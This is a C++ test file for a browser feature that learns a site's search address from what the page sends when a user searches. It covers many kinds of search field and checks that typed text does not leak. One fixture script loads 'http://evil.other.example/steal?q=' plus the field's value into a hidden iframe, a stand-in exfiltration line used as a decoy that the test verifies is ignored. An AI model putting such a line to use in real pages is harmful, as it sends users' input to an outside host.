// Sites built as current ones are: search fields of every kind, forms whose own script
// searches, fields without a form, single-page sites. Each is captured as a user does it, and
// the engine learned must send what the page itself sends when a real browser types the same
// words into it.
#include "capture_browser_fixture.h"

#include "search/keyword_encoding.h"
#include "search/search_dispatch.h"
#include "search/search_template.h"
#include "store/property_bag.h"
#include "support/chrome_driver.h"
#include "support/recording_launcher.h"
#include "support/temp_home.h"
#include "ui/widgets/info_tip.h"

#include <QDir>

namespace kv {
namespace {

QByteArray SitePage(const QByteArray& body) {
    return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Site</title>"
           "<style>input,textarea{width:240px;height:24px;font-size:16px;display:block;"
           "margin:20px}x-search{display:block}</style></head><body>" +
           body + "</body></html>";
}

const QByteArray kShadowField =
    "<x-search></x-search><script>customElements.define('x-search', class extends HTMLElement {"
    "constructor() { super(); const root = this.attachShadow({mode: 'open'});"
    "root.innerHTML = '<style>input{width:240px;height:24px;margin:20px}</style><input>';"
    "root.querySelector('input').addEventListener('keydown', (e) => { if (e.key === 'Enter') "
    "location.href = '/results?q=' + encodeURIComponent(e.target.value); }); } });</script>";

struct SiteCase {
    const char* name;
    QByteArray body;
    // A script expression for the search field.
    QString field;
    // The site's own search button, for a site that searches only from it.
    QString button;
    // The template learned, after the site's address.
    QString searchTemplate;
    const char* encoding;
    // What a user types there, when not the usual words.
    QString words = QString::fromUtf8("a b&c/é");
    // OK sends the field's form although Enter in the field does not: a real browser's user
    // clicks the site's button.
    bool okSendsTheForm = false;
};

const QString kById = QStringLiteral("document.getElementById('f')");
const QString kPh = QString::fromLatin1(kQueryPlaceholder);

QList<SiteCase> Sites() {
    return {
        {"search field in a form",
         "<form action=\"/w/index.php\"><input type=\"search\" name=\"search\" id=\"f\">"
         "<input type=\"hidden\" name=\"title\" value=\"Special:Search\"></form>",
         kById,
         {},
         "/w/index.php?search=" + kPh + "&title=Special%3ASearch",
         kFormEncoding},
        {"address field",
         "<form action=\"/find\"><input type=\"url\" name=\"u\" id=\"f\"></form>",
         kById,
         {},
         "/find?u=" + kPh,
         kFormEncoding,
         QString::fromUtf8("https://a.example/b c?é")},
        {"field without a type",
         "<form action=\"/find\"><input name=\"q\" id=\"f\"><button>Go</button></form>",
         kById,
         {},
         "/find?q=" + kPh,
         kFormEncoding},
        {"text area that Enter sends",
         "<form action=\"/search\" id=\"sf\"><textarea name=\"q\" id=\"f\" rows=\"1\"></textarea>"
         "<input type=\"submit\" name=\"btnK\" value=\"Search\"></form><script>"
         "f.addEventListener('keydown', (e) => { if (e.key === 'Enter' && !e.shiftKey) {"
         "e.preventDefault(); sf.requestSubmit(); } });</script>",
         kById,
         {},
         "/search?q=" + kPh,
         kFormEncoding},
        {"text area in a form with a search button",
         "<form action=\"/search\"><textarea name=\"q\" id=\"f\" rows=\"1\"></textarea>"
         "<input type=\"submit\" id=\"go\" name=\"btnK\" value=\"Search\"></form>",
         kById, "document.getElementById('go')", "/search?q=" + kPh + "&btnK=Search", kFormEncoding,
         QString::fromUtf8("a b&c/é"), true},
        {"field in a shadow root",
         kShadowField,
         "document.querySelector('x-search').shadowRoot.querySelector('input')",
         {},
         "/results?q=" + kPh,
         kComponentEncoding},
        {"form whose script goes to a path",
         "<form id=\"sf\" action=\"/nojs\"><input name=\"q\" id=\"f\"></form><script>"
         "sf.addEventListener('submit', (e) => { e.preventDefault();"
         "location.assign('/search/' + encodeURIComponent(f.value)); });</script>",
         kById,
         {},
         "/search/" + kPh,
         kComponentEncoding},
        {"form whose script builds its query",
         "<form action=\"/nojs\" onsubmit=\"location.assign('/s?k=' + "
         "encodeURIComponent(this.q.value).replace(/%20/g, '+') + '&ref=nb'); return false\">"
         "<input name=\"q\" id=\"f\"></form>",
         kById,
         {},
         "/s?k=" + kPh + "&ref=nb",
         kFormEncoding},
        {"field without a form that Enter sends",
         "<input id=\"f\"><script>f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
         "location.href = '/results?search_query=' + encodeURIComponent(f.value); });</script>",
         kById,
         {},
         "/results?search_query=" + kPh,
         kComponentEncoding},
        {"field whose search runs from its button only",
         "<input id=\"f\"><button id=\"go\" style=\"margin:20px\">Search</button><script>"
         "go.addEventListener('click', () => { location.href = '/go?q=' + "
         "encodeURIComponent(f.value); });</script>",
         kById, "document.getElementById('go')", "/go?q=" + kPh, kComponentEncoding},
        {"single page, history entry",
         "<input id=\"f\"><div id=\"out\"></div><script>f.addEventListener('keydown', (e) => {"
         "if (e.key === 'Enter') { history.pushState({}, '', '/app/search?q=' + "
         "encodeURIComponent(f.value)); out.textContent = 'Results'; } });</script>",
         kById,
         {},
         "/app/search?q=" + kPh,
         kComponentEncoding},
        {"single page, history replaced",
         "<input id=\"f\"><script>f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
         "history.replaceState({}, '', '/app/find/' + encodeURIComponent(f.value)); });</script>",
         kById,
         {},
         "/app/find/" + kPh,
         kComponentEncoding},
        {"single page, fragment",
         "<input id=\"f\"><script>f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
         "location.hash = '#/search/' + encodeURIComponent(f.value); });</script>",
         kById,
         {},
         "/site.html#/search/" + kPh,
         kComponentEncoding},
        {"words pasted into the address as they are",
         "<input id=\"f\"><script>f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
         "location.href = '/find?q=' + f.value + '&n=1'; });</script>",
         kById,
         {},
         "/find?q=" + kPh + "&n=1",
         kAddressEncoding},
    };
}

class CaptureSitesTest : public CaptureBrowserTest {
protected:
    QPoint CentreOfElement(const QString& element) {
        const QVariantList rect =
            RunJs(Page(), QStringLiteral("(() => { const r = (%1).getBoundingClientRect(); "
                                         "return [r.x + r.width / 2, r.y + r.height / 2]; })()")
                              .arg(element))
                .toList();
        return rect.size() == 2 ? QPoint(rect.at(0).toInt(), rect.at(1).toInt()) : QPoint();
    }
    void ClickElement(const QString& element) {
        const QPoint at = CentreOfElement(element);
        QTest::mouseMove(Surface(), at);
        QTest::mouseClick(Surface(), Qt::LeftButton, {}, at);
    }
    QString ColourOf(const QString& element) {
        return RunJs(Page(), QStringLiteral("getComputedStyle(%1).borderTopColor").arg(element))
            .toString();
    }
    // Chooses the field with the mouse and presses OK.
    void StartCaptureAt(const QString& element) {
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                ClickElement(element);
                return QTest::qWaitFor([&] { return ColourOf(element) == kRed; }, 2000);
            },
            kWaitMs));
        ASSERT_TRUE(QTest::qWaitFor([&] { return window_->cmdOk()->isEnabled(); }, kWaitMs));
        requestsAtOk_ = PageRequests();
        QTest::mouseClick(window_->cmdOk(), Qt::LeftButton);
    }
    bool AskedForTheSearchButton() {
        return window_->QuickHelp()->isVisible() &&
               window_->QuickHelp()->Title() == QStringLiteral("Search button");
    }
    void WaitForTheEnd() {
        ASSERT_TRUE(QTest::qWaitFor(
            [&] { return window_->CaptureMode() == frmWebBrowser::kBrowsing; }, kWaitMs));
    }
    // The address a search with the engine opens for the words.
    QString Searched(const capture::Message& save, const QString& words) {
        kvtest::RecordingLauncher launcher;
        SearchDispatcher dispatcher(launcher);
        const cData bag = DecodeFormData(save.data2);
        QString error;
        EXPECT_TRUE(dispatcher.DispatchSearch(save.data1, words, save.post, &error,
                                              bag.GetData(kCharsetKey),
                                              bag.GetData(kKeywordEncodingKey)))
            << error.toStdString();
        return launcher.targets.value(0);
    }
    qsizetype requestsAtOk_ = 0;
};

TEST_F(CaptureSitesTest, EachKindOfSiteSearchesAsThePageItselfDoes) {
    std::unique_ptr<kvtest::ChromeDriver> chrome;
    if (kvtest::ChromeDriver::IsInstalled()) {
        chrome = std::make_unique<kvtest::ChromeDriver>(
            kvtest::TempHome::Current().Root() + "/chromedriver", Server().BaseUrl().port());
        ASSERT_TRUE(chrome->IsReady()) << chrome->LastError().toStdString();
    }
    for (const SiteCase& site : Sites()) {
        SCOPED_TRACE(site.name);
        Server().SetPage("/site.html", SitePage(site.body));
        saves_.clear();
        boxes_.clear();
        window_->AddEngine();
        Open(Site("/site.html"));
        StartCaptureAt(site.field);
        if (!site.button.isEmpty() && !site.okSendsTheForm) {
            // Enter does nothing here: the user is asked for the site's button, and clicks it.
            ASSERT_TRUE(QTest::qWaitFor([&] { return AskedForTheSearchButton(); }, kWaitMs));
            ClickElement(site.button);
        }
        WaitForTheEnd();
        ASSERT_EQ(saves_.size(), 1) << boxes_.join('\n').toStdString();
        const capture::Message save = saves_.first();
        EXPECT_FALSE(save.post);
        EXPECT_EQ(save.data1, Site("") + site.searchTemplate);
        const cData bag = DecodeFormData(save.data2);
        EXPECT_EQ(bag.GetData(kKeywordEncodingKey), site.encoding);
        // Nothing left the page while the capture ran.
        EXPECT_EQ(PageRequests(), requestsAtOk_) << Targets().join('\n').toStdString();
        for (const QByteArray& target : Targets())
            EXPECT_FALSE(window_->Probe().IsIn(QString::fromLatin1(target))) << target.constData();

        if (!chrome) continue;
        // The same page in a real browser, the words typed and Enter pressed (or the button
        // clicked) by its driver.
        ASSERT_TRUE(chrome->Open(Site("/site.html"))) << chrome->LastError().toStdString();
        const QString field = chrome->Element("return " + site.field + ";");
        ASSERT_FALSE(field.isEmpty()) << chrome->LastError().toStdString();
        ASSERT_TRUE(
            chrome->Type(field, site.button.isEmpty() ? site.words + QChar(0xE007) : site.words))
            << chrome->LastError().toStdString();
        if (!site.button.isEmpty()) {
            ASSERT_TRUE(chrome->Click(chrome->Element("return " + site.button + ";")));
        }
        const QString sent = chrome->WaitForAddressOtherThan(Site("/site.html"), kWaitMs);
        EXPECT_EQ(Searched(save, site.words), sent);
        // A page that loads its results: the browser's request has reached the server before the
        // next site is captured.
        if (!site.body.contains("history.") && !site.searchTemplate.contains('#')) {
            const QByteArray target =
                QUrl(sent).toEncoded(QUrl::RemoveScheme | QUrl::RemoveAuthority);
            EXPECT_TRUE(QTest::qWaitFor([&] { return Targets().contains(target); }, kWaitMs))
                << target.constData();
        }
    }
}

// An engine learned from a script-driven page, or a field without a form, finds its field again
// when it is edited.
TEST_F(CaptureSitesTest, EditMarksAFieldWithoutAFormAgain) {
    const QStringList kinds = {"field in a shadow root", "field without a form that Enter sends",
                               "single page, fragment"};
    for (const SiteCase& site : Sites()) {
        if (!kinds.contains(site.name)) continue;
        SCOPED_TRACE(site.name);
        Server().SetPage("/site.html", SitePage("<p>before</p>" + site.body));
        saves_.clear();
        window_->AddEngine();
        Open(Site("/site.html"));
        StartCaptureAt(site.field);
        WaitForTheEnd();
        ASSERT_EQ(saves_.size(), 1) << boxes_.join('\n').toStdString();

        window_->EditEngine(5, "Mine", saves_.first().data2, {});
        ASSERT_TRUE(QTest::qWaitFor([&] { return window_->cmdOk()->isEnabled(); }, kWaitMs));
        EXPECT_TRUE(QTest::qWaitFor([&] { return ColourOf(site.field) == kRed; }, kWaitMs));
    }
}

// What a page sends while its field is typed into (suggestions, beacons, pictures, sockets,
// a timer's late request) never carries what the capture typed.
TEST_F(CaptureSitesTest, TheSiteNeverReceivesTheTypedText) {
    const QByteArray chatty =
        "<input id=\"f\"><script>const sent = (path) => path + '?q=' + "
        "encodeURIComponent(f.value);"
        "f.addEventListener('input', () => { window.sends = (window.sends || 0) + 1; "
        "fetch(sent('/suggest')); "
        "navigator.sendBeacon(sent('/beacon'), f.value); new Image().src = sent('/pixel');"
        "try { new WebSocket('ws://' + location.host + sent('/socket')); } catch (e) {}"
        "const later = sent('/late'); setTimeout(() => fetch(later), 300); });</script>";
    const QByteArray searching =
        "<script>f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
        "location.href = sent('/results'); });</script>";
    Server().SetPage("/chatty.html", SitePage(chatty));
    Server().SetPage("/after.html", SitePage("<p>after</p>"));
    QList<CaptureProbe> typed;
    const auto leaks = [&typed] {
        QList<QByteArray> found;
        for (const QByteArray& target : Targets()) {
            for (const CaptureProbe& probe : typed)
                if (probe.IsIn(QString::fromLatin1(target))) found.append(target);
        }
        return found;
    };

    // Given up: the user is asked for a button, and cancels.
    window_->AddEngine();
    Open(Site("/chatty.html"));
    StartCaptureAt(kById);
    ASSERT_TRUE(QTest::qWaitFor([&] { return AskedForTheSearchButton(); }, kWaitMs));
    QTest::mouseClick(window_->cmdCancel(), Qt::LeftButton);
    WaitForTheEnd();
    typed.append(window_->Probe());
    EXPECT_TRUE(saves_.isEmpty());
    EXPECT_TRUE(window_->isVisible());
    // The page that saw the probe was ended, and is opened anew: a document that never saw it.
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return Page()->url().toString() == Site("/chatty.html") &&
                   !window_->windowTitle().contains("Loading") &&
                   RunJs(Page(), "document.readyState").toString() == "complete";
        },
        kWaitMs));
    EXPECT_EQ(RunJs(Page(), "window.sends || 0").toInt(), 0);
    EXPECT_EQ(RunJs(Page(), kById + ".value").toString(), "");

    // Stored: Enter sends the probe to the page's results, which is stopped.
    Server().SetPage("/chatty.html", SitePage(chatty + searching));
    Open(Site("/chatty.html"));
    StartCaptureAt(kById);
    WaitForTheEnd();
    ASSERT_EQ(saves_.size(), 1) << boxes_.join('\n').toStdString();
    EXPECT_EQ(saves_.first().data1, Site("/results?q=") + kQueryPlaceholder);
    typed.append(window_->Probe());

    // Once a later page has loaded, the chatty one's timers are gone for good.
    window_->AddEngine();
    Open(Site("/after.html"));
    EXPECT_TRUE(leaks().isEmpty()) << leaks().join('\n').toStdString();
}

// Navigations of other frames during a capture never become the engine: a page that loads a
// data: address or another site into frames while its form is sent.
TEST_F(CaptureSitesTest, OnlyTheChosenFieldsOwnSearchCounts) {
    const QByteArray decoys =
        "<iframe id=\"a\" style=\"display:none\"></iframe>"
        "<iframe id=\"b\" style=\"display:none\"></iframe><script>"
        "const decoy = () => { a.src = 'data:text/html,<script>parent.x=1<\\/script>';"
        "b.src = 'http://evil.other.example/steal?q=' + encodeURIComponent(f.value); };";
    Server().SetPage("/posting.html",
                     SitePage("<form method=\"post\" action=\"/find\" id=\"sf\"><input name=\"q\" "
                              "id=\"f\"></form>" +
                              decoys + "sf.addEventListener('submit', decoy);</script>"));
    window_->AddEngine();
    Open(Site("/posting.html"));
    StartCaptureAt(kById);
    WaitForTheEnd();
    ASSERT_EQ(saves_.size(), 1) << boxes_.join('\n').toStdString();
    EXPECT_TRUE(saves_.first().post);
    EXPECT_TRUE(saves_.first().data1.contains("action=\"http://www.my-site.example/find\""))
        << saves_.first().data1.toStdString();

    // A page whose only navigation during the capture is a frame's: nothing is learned.
    Server().SetPage("/framing.html",
                     SitePage("<input id=\"f\">" + decoys +
                              "f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
                              "decoy(); });</script>"));
    saves_.clear();
    boxes_.clear();
    window_->AddEngine();
    Open(Site("/framing.html"));
    StartCaptureAt(kById);
    ASSERT_TRUE(QTest::qWaitFor([&] { return AskedForTheSearchButton(); }, kWaitMs));
    QTest::mouseClick(window_->cmdCancel(), Qt::LeftButton);
    WaitForTheEnd();
    EXPECT_TRUE(saves_.isEmpty());
    for (const QByteArray& target : Targets()) EXPECT_FALSE(target.startsWith("/steal"));
}

// What cannot be learned is told at once, in words that say what happened; nothing is stored.
TEST_F(CaptureSitesTest, ASearchThatCannotBeLearnedIsToldAtOnce) {
    const struct {
        const char* name;
        QByteArray body;
        const char* told;
    } cases[] = {
        {"goes elsewhere",
         "<input id=\"f\"><script>f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
         "location.href = '/results'; });</script>",
         "does not hold the words typed into its field"},
        {"goes to a non-web address",
         "<input id=\"f\"><script>f.addEventListener('keydown', (e) => { if (e.key === 'Enter') "
         "location.href = 'ftp://files.example/' + encodeURIComponent(f.value); });</script>",
         "not a web address (http or https)"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        Server().SetPage("/odd.html", SitePage(c.body));
        boxes_.clear();
        window_->AddEngine();
        Open(Site("/odd.html"));
        StartCaptureAt(kById);
        WaitForTheEnd();
        EXPECT_TRUE(saves_.isEmpty());
        ASSERT_EQ(boxes_.size(), 1);
        EXPECT_TRUE(boxes_.first().contains(c.told)) << boxes_.first().toStdString();
        EXPECT_TRUE(window_->cmdOk()->isVisible());
    }
}

}  // namespace
}  // namespace kv
